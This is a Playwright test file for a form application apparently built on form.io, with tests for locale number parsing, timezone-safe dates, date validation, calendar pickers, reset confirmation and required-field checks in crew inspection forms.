  await page.getByLabel('note').fill('chêne');
  await expect(page.getByText('5 caractères')).toBeVisible();
  await page.locator('[name=month]').selectOption('Mars');
  await page.locator('[name=month]').selectOption('');
  for (const [at, { label }] of fields.entries()) {
    await page.getByLabel(label!).pressSequentially(texts[at % texts.length]!);
  }
  await page.getByLabel('degrees').fill('-7,5'); // at once, as when it is pasted or dictated
  await page.getByLabel('steps').pressSequentially('1,250');
  await page.getByLabel('trees').pressSequentially('7,9');
  await page.getByLabel('trees').blur();
  await expect(page.getByLabel('trees')).toHaveValue('8');
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await page.getByRole('button', { name: 'Envoyer' }).click();
  const { data } = (await sent).postDataJSON();
  const amounts = [12.5, 12.5, 1234.56, -0.75];
  expect(fields.map(({ key }) => data[key])).toEqual([...amounts, ...amounts]);
  expect([data.degrees, data.trees, data.steps]).toEqual([-7.5, 8, 1250]);
});

test('in English, a comma before three digits parts the thousands, also in a field that shows no separator', async ({
  page,
}) => {
  const typed = { '1,250': 1250, '12,400.5': 12400.5, '7,9': 7.9, '1.125': 1.125 };
  await signIn(page, 'diego.ramos');
  await openForm(page, {
    components: Object.keys(typed).map((label, at) => field(`n${at}`, { type: 'number', label })),
  });
  for (const text of Object.keys(typed)) await page.getByLabel(text).pressSequentially(text);
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await page.getByRole('button', { name: 'Send' }).click();
  const { data } = (await sent).postDataJSON();
  expect(Object.values(typed).map((_, at) => data[`n${at}`])).toEqual(Object.values(typed));
});

test.describe('where it is another day than in Greenwich', () => {
  const isEarly = new Date().getUTCHours() < 11;
  test.use({ timezoneId: isEarly ? 'Etc/GMT+12' : 'Pacific/Kiritimati' });

  test('a date that the form proposes or works out is sent as the day that the crew sees', async ({
    page,
  }) => {
    const date = (key: string, more: object) =>
      field(key, { type: 'datetime', format: 'yyyy-MM-dd', enableTime: false, ...more });
    const dates = [
      date('talk', { defaultDate: 'moment()' }),
      date('start', { customDefaultValue: 'value = moment();' }),
      date('service', { calculateValue: "value = moment(data.talk).add(30, 'days');" }),
    ];
    await signIn(page, 'diego.ramos');
    await openForm(page, { components: dates });
    const shown = dates.map(({ key }) => page.locator(`.formio-component-${key} input:visible`));
    await expect(shown[2]!).not.toHaveValue('');
    const days = await Promise.all(shown.map((input) => input.inputValue()));
    const sent = page.waitForRequest((request) => request.method() === 'PUT');
    await page.getByRole('button', { name: 'Send' }).click();
    const { data } = (await sent).postDataJSON();
    expect(dates.map(({ key }) => data[key].slice(0, 10))).toEqual(days);
  });
});

test('in Arabic, an afternoon and a month with a name stay when the user taps into their field and elsewhere', async ({
  page,
}) => {
  await signIn(page, 'diego.ramos');
  await page.evaluate(() => localStorage.setItem('quorvin_lang', 'ar'));
  const shown = {
    arrival: ['yyyy-MM-dd hh:mm a', '2027-03-09 03:45 PM'],
    service: ['MMMM d, yyyy', 'March 9, 2027'],
  };
  const dates = Object.entries(shown).map(([key, [format]]) =>
    field(key, { type: 'datetime', format, defaultDate: '2027-03-09T15:45' }),
  );
  await openForm(page, { components: [field('note', {}), ...dates] });
  for (const [key, [, text]] of Object.entries(shown)) {
    const input = page.locator(`.formio-component-${key} input:visible`);
    await expect(input).toHaveValue(text!);
    await input.tap();
    await page.getByLabel('note').tap();
    await expect(page.locator('.flatpickr-calendar.open')).toHaveCount(0);
    await expect(input).toHaveValue(text!);
  }
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await page.locator('[type=submit]').click();
  const { data } = (await sent).postDataJSON();
  expect(data).toMatchObject({ arrival: expect.stringMatching(/^2027-03-09T15:45/) });
});

test('a date is read as people type it, and one that doesn’t exist or isn’t allowed can’t be sent', async ({
  page,
}) => {
  const day = { type: 'datetime', enableTime: false };
  const typed: [string, object, string, string?][] = [
    ['short', { ...day, format: 'MM/dd/yyyy' }, '2/3/2027', '02/03/2027'],
    ['clock', { type: 'datetime' }, '2027-1-2 3:15 PM', '2027-01-02 03:15 PM'],
    ['text', { type: 'time', inputType: 'text', format: 'hh:mm A' }, '3:15 PM', '03:15 PM'],
    ['hours', { type: 'time', inputType: 'text', format: 'HH:mm' }, '3:15 PM', '15:15'],
    ['month', { ...day, format: 'MM/dd/yyyy' }, '23/3/2027'],
    ['order', { ...day, format: 'yyyy-MM-dd' }, '2/3/2027'],
    ['nowhere', { type: 'datetime' }, '2027-02-30 03:15 PM'],
    ['part', { ...day, format: 'yyyy-MM-dd' }, '2027-03'],
    ['year', { ...day, format: 'MM/dd/yyyy' }, '2/3/202'],
    ['timeless', { type: 'datetime' }, '2027-03-09'],
    ['past', { ...day, format: 'yyyy-MM-dd', datePicker: { minDate: 'moment()' } }, '2026-01-01'],
  ];
  await signIn(page, 'diego.ramos');
  await openForm(page, {
    components: [field('note', {}), ...typed.map(([key, more]) => field(key, more))],
  });
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  const input = (key: string) => page.locator(`.formio-component-${key} input:visible`);
  const wrong = page.getByText('Enter a full date that is possible here');
  for (const [key, , text, read = text] of typed) {
    await input(key).fill(text);
    await input(key).press('Tab');
    await expect(input(key)).toHaveValue(read);
  }
  await page.getByRole('button', { name: 'Send' }).click();
  const mistaken = typed.filter(([, , , read]) => !read);
  await expect(wrong).toHaveCount(mistaken.length);
  for (const [key] of mistaken) await input(key).fill('');
  await page.getByRole('button', { name: 'Send' }).click();
  const { data } = (await sent).postDataJSON();
  expect(data).toMatchObject({
    short: expect.stringMatching(/^2027-02-03T/),
    clock: expect.stringMatching(/^2027-01-02T15:15/),
    text: '15:15:00',
    hours: '15:15:00',
  });
});

test('the hour and the minute of a calendar count as they are typed, also when the next tap is elsewhere', async ({
  page,
}) => {
  await signIn(page, 'diego.ramos');
  const arrival = field('arrival', { type: 'datetime', format: 'yyyy-MM-dd hh:mm a' });
  await openForm(page, { components: [field('note', {}), arrival] });
  const input = page.locator('.formio-component-arrival input:visible');
  await input.tap();
  const calendar = page.locator('.flatpickr-calendar.open');
  await calendar.locator('.flatpickr-day.today').click();
  await calendar.locator('.flatpickr-hour').click(); // a mouse's click, at a desk
  await page.keyboard.type('9');
  await calendar.locator('.flatpickr-minute').tap();
  await page.keyboard.type('10');
  await page.getByLabel('note').tap();
  await expect(calendar).toHaveCount(0);
  await expect(input).toHaveValue(/ 09:10 PM$/);
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await page.getByRole('button', { name: 'Send' }).click();
  expect((await sent).postDataJSON().data.arrival).toMatch(/T21:10/);
});

test('dates in narrow columns can be read, and a calendar on the left stays on the screen with all its arrows', async ({
  page,
}) => {
  const columns = ['from', 'to'].map((key) => ({
    components: [field(key, { type: 'datetime' }), field(`${key}_day`, { type: 'day' })],
    size: 'xs',
    width: 6,
  }));
  await signIn(page, 'diego.ramos');
  await openForm(page, { components: [field('days', { type: 'columns', columns })] });
  for (const key of ['from', 'to']) {
    await page.locator(`.formio-component-${key} input:visible`).last().tap();
    const calendar = page.locator('.flatpickr-calendar.open');
    await expect(calendar).toBeInViewport({ ratio: 1 });
    await calendar.locator('.flatpickr-prev-month').tap();
  }
  const year = page.locator('#from_day-year');
  await year.fill('2027');
  const isCut = (input: HTMLInputElement) => input.scrollWidth > input.clientWidth;
  expect(await year.evaluate(isCut)).toBe(false);
});

test('a form’s own button clears it only after a question, with its photos', async ({ page }) => {
  await signIn(page, 'diego.ramos');
  const button = field('reset', { type: 'button', action: 'reset', label: 'Reset' });
  const photos = field('photos', { type: 'file', storage: 'base64', image: true, multiple: true });
  await openForm(page, { components: [field('note', {}), photos, button] });
  const note = page.getByLabel('note');
  const picture = page.locator('.formio-component-photos img');
  await note.fill('Wasps');
  const chooser = page.waitForEvent('filechooser');
  await page.locator('.formio-component-photos .browse').click();
  await (await chooser).setFiles(await photo(page, 'crack.jpg'));
  await expect(picture).toBeVisible();
  const reset = page.getByRole('button', { name: 'Reset' });
  await reset.click();
  await page.getByRole('button', { name: 'No', exact: true }).click();
  await expect(picture).toBeVisible();
  await reset.click();
  await page.getByRole('button', { name: 'Yes' }).click();
  await expect(picture).toHaveCount(0);
  await expect(note).toHaveValue('');
});

test('a form isn’t sent while too few boxes are ticked, nor when another field’s check can’t run', async ({
  page,
}) => {
  const choices = (...names: string[]) => names.map((label) => ({ label, value: label }));
  const validate = { minSelectedCount: 2 }; // made for boxes only
  await signIn(page, 'diego.ramos');
  const definition = {
    components: [
      field('crew', { type: 'select', multiple: true, data: { values: choices('Nia') }, validate }),
      field('worn', {
        ...{ type: 'selectboxes', validate },
        values: choices('Helmet', 'Gloves', 'Chaps'),
      }),
    ],
  };
  await openForm(page, definition, { crew: ['Nia'] });
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  const send = page.getByRole('button', { name: 'Send' });
  await page.getByLabel('Helmet').check();
  await send.click();
  await expect(page.getByText('Choose at least: 2')).toBeVisible();
  await page.getByLabel('Chaps').check();
  await send.click();
  const worn = { Helmet: true, Gloves: false, Chaps: true };
  expect((await sent).postDataJSON()).toMatchObject({ data: { worn } });
});

test('a checklist isn’t sent while an item lacks its answer, and lists and texts keep what belongs to them', async ({
  page,
}) => {
  const named = (...names: string[]) => names.map((label) => ({ label, value: label }));
  await signIn(page, 'diego.ramos');
  const definition = {
    components: [
      field('checks', {
        ...{ type: 'survey', validate: { required: true } },
        ...{ questions: named('Brakes', 'Lights'), values: named('OK', 'Defect') },
      }),
      field('parts', { type: 'datamap', valueComponent: field('value', { type: 'number' }) }),
      field('driver', {}),
      field('words', {
        ...{ type: 'content', input: false, refreshOnChange: true },
        html: '<p>I, {{ data.driver }}, have checked it.</p>',
      }),
    ],
  };
  await openForm(page, definition, { parts: { 'Bolt 2.5 in': 4 } });
  await page.getByLabel('driver').fill('Nia');
  await expect(page.getByText('I, Nia, have checked it.')).toBeVisible();
  const send = page.getByRole('button', { name: 'Send' });
  await page.getByLabel('Brakes: OK').check();
  await send.click();
  await expect(page.getByText('Fill this in')).toBeVisible();
  await page.getByLabel('Lights: Defect').check();
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await send.click();
  expect((await sent).postDataJSON()).toMatchObject({
    data: { checks: { Brakes: 'OK', Lights: 'Defect' }, parts: { 'Bolt 2.5 in': 4 } },
  });
});

test('what is typed stays as it is while its field is drawn anew', async ({ page }) => {
  const needed = {
    trigger: { type: 'javascript', javascript: 'result = data.diameter > 10' },
    actions: [
      { type: 'property', property: { value: 'validate.required', type: 'boolean' }, state: true },
    ],
  };
  await signIn(page, 'diego.ramos');
  const worn = { type: 'selectboxes', values: [{ label: 'Helmet', value: 'helmet' }] };
  await openForm(page, {
    components: [
      field('diameter', { type: 'number', logic: [needed] }),
      field('worn', { ...worn, logic: [needed] }),
    ],
  });
  await page.getByLabel('Helmet').check();
  const diameter = page.getByLabel('diameter');
  await diameter.pressSequentially('12.');
  await expect(page.locator('.field-required')).toHaveCount(2);
  await expect(page.getByLabel('Helmet')).toBeChecked();
  await page.keyboard.type('5');
  await expect(diameter).toHaveValue('12.5');
});

test('a required address marks its empty fields, and a row that must be there is open', async ({
  page,
}) => {
  const required = { validate: { required: true } };
  const parts = ['address1', 'address2', 'city'].map((key) => field(key, {}));
  await signIn(page, 'diego.ramos');
  await openForm(page, {
    components: [
      field('site', { type: 'address', enableManualMode: true, components: parts, ...required }),
      field('defects', {
        ...{ type: 'editgrid', validate: { minLength: 1 } },
        components: [
          field('what', required),
          field('photos', { type: 'file', storage: 'base64', multiple: true }),
          field('pieces', { type: 'number', defaultValue: 1 }),
        ],
      }),
    ],
  });
  await page.getByLabel('what').fill('Lamp');
  await page.getByRole('button', { name: 'Save' }).click();
  await page.getByLabel('address1').fill('5 Mill Road');
  const send = page.getByRole('button', { name: 'Send' });
  await send.click();
  await expect(page.getByText('Fill this in')).toHaveCount(1);
  await page.getByLabel('city').fill('Brampton');
  const sent = page.waitForRequest((request) => request.method() === 'PUT');
  await send.click();
  expect((await sent).postDataJSON()).toMatchObject({
    data: { site: { address: { city: 'Brampton' } }, defects: [{ what: 'Lamp' }] },
  });
});

/** Whether a picture has anything dark on it, or in a part of it: left, top, width and height. */
const hasInk = (page: Page, picture: string, part?: [number, number, number, number]) =>
  page.evaluate(
    async ([src, part]) => {
      const image = Object.assign(new Image(), { src });
      await image.decode();
      const { width, height } = image;
      const context = Object.assign(document.createElement('canvas'), { width, height }).getContext(
        '2d',
      )!;
      context.drawImage(image, 0, 0);
      return context
        .getImageData(...(part ?? [0, 0, width, height]))
        .data.some((value, at) => at % 4 < 3 && value < 50);
    },
    [picture, part] as const,
  );
